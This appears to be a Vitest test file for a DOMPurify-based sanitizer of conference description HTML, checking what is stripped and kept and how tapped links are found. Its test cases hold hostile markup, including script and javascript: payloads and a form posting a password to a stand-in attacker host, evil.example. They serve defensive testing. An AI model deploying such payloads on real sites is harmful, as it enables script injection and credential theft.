// @vitest-environment jsdom
// DOMPurify needs a faithful DOM; happy-dom parses some hostile markup differently.
import { describe, expect, it } from 'vitest';
import { clickedLink, sanitizeDescription } from './description-html';

// Every case goes through the one purifier that the module builds on first use, so its link hook
// is added once and serves them all.
describe('the conference description', () => {
  // Removal takes two forms. The form and its button lose their tags but leave their text, 'Log
  // in', while script, style and svg take their content with them. A link whose address is refused
  // stays as a bare anchor, so its words remain readable.
  it.each([
    ['a script', '<p>Hi</p><script>alert(1)</script>', '<p>Hi</p>'],
    ['an event handler', '<p onclick="alert(1)">Hi</p>', '<p>Hi</p>'],
    [
      'a form posting a password elsewhere',
      '<form action="https://evil.example/steal"><input type="password" name="p"><button>Log in</button></form>',
      'Log in',
    ],
    [
      'a remote tracking picture',
      '<p>Hi<img src="https://tracker.example/t.gif"></p>',
      '<p>Hi</p>',
    ],
    ['a frame', '<iframe src="https://evil.example"></iframe>Hi', 'Hi'],
    ['a style block', '<style>body{display:none}</style>Hi', 'Hi'],
    ['a style attribute', '<p style="position:fixed;inset:0">Hi</p>', '<p>Hi</p>'],
    ['a meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.example">Hi', 'Hi'],
    ['a base address', '<base href="https://evil.example/">Hi', 'Hi'],
    ['an svg', '<svg><a href="javascript:alert(1)"><text>x</text></a></svg>Hi', 'Hi'],
    ['a javascript: link', '<a href="javascript:alert(1)">x</a>', '<a>x</a>'],
    ['a data: link', '<a href="data:text/html,<script>alert(1)</script>">x</a>', '<a>x</a>'],
    ['a relative link into the app', '<a href="#/app/about">x</a>', '<a>x</a>'],
    [
      'a link that targets the window',
      '<a href="https://a.example/" target="_top" onclick="x()">x</a>',
      '<a href="https://a.example/" target="_blank" rel="noopener noreferrer">x</a>',
    ],
    ['data attributes and classes', '<p class="x" data-x="1" id="y">Hi</p>', '<p>Hi</p>'],
  ])('drops %s', (_case, html, safe) => {
    // The comparison is of exact strings, so attribute order counts: href first, then the target
    // and rel that the hook sets after the incoming target="_top" has been dropped.
    expect(sanitizeDescription(html)).toBe(safe);
  });

  it('keeps paragraphs, emphasis, lists, line breaks and http(s) links', () => {
    const html =
      '<p>One<br><em>two</em> <strong>three</strong> <b>b</b> <i>i</i> <u>u</u></p>' +
      '<ul><li>a</li></ul><ol><li>b</li></ol>' +
      '<a href="http://a.example/x?y=1">web</a>';
    // Only the anchor's opening tag may differ from the input; any other change to the markup
    // fails the test.
    expect(sanitizeDescription(html)).toBe(
      html.replace(
        '<a href="http://a.example/x?y=1">',
        '<a href="http://a.example/x?y=1" target="_blank" rel="noopener noreferrer">',
      ),
    );
  });

  it('finds the link a tap landed in, also on its inner text', () => {
    const box = document.createElement('div');
    box.innerHTML = sanitizeDescription(
      '<p><a href="https://a.example/"><em>go</em></a> or not</p>',
    );
    expect(clickedLink(box.querySelector('em'))).toBe('https://a.example/');
    // The search climbs from the tapped element to its ancestors. From the em it reaches the link,
    // but the paragraph merely contains the link, so it finds none.
    expect(clickedLink(box.querySelector('p'))).toBeUndefined();
    expect(clickedLink(null)).toBeUndefined();
  });
});
